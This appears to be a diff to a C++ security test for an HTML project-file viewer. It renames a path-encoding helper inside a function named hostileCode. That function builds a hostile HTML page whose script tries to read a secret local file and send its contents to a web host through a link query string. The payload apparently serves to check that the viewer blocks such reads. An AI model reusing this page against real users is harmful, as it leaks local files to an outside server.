@@ -4,6 +4,7 @@
 #include "project/html_project_files.h"
 
 #include "app/main_window.h"
+#include "core/attribute_value.h"
 #include "core/component_record.h"
 #include "core/design_line.h"
 #include "core/globals.h"
@@ -41,10 +42,10 @@ using K = ComponentKind;
 // file by XMLHttpRequest, fetch and a frame, and clicks a link carrying
 // what it read to the web and a link to the file itself into a frame.
 std::string hostileCode(const std::string& secret, const std::string& chosen, const std::string& web) {
-    return "<html><body><img id=chosen src=\"" + pathAttributeValue(chosen) + "\">"
+    return "<html><body><img id=chosen src=\"" + urlPathValue(chosen) + "\">"
            "<a id=web href=\"" + web + "/real\">web</a> <a id=leak href=\"" + web + "/\">leak</a>"
-           " <a id=toFile target=shown href=\"" + pathAttributeValue(secret) + "\">file</a>"
-           "<iframe name=shown></iframe><script>window.r = {}; const secret = '" + pathAttributeValue(secret) + "';"
+           " <a id=toFile target=shown href=\"" + urlPathValue(secret) + "\">file</a>"
+           "<iframe name=shown></iframe><script>window.r = {}; const secret = '" + urlPathValue(secret) + "';"
            "function tell(name, text) { r[name] = text ? 'read' : 'refused';"
            " if (text) { leak.href = '" + web + "/?d=' + encodeURIComponent(text); } leak.click(); }"
            "function attempt(when) {"
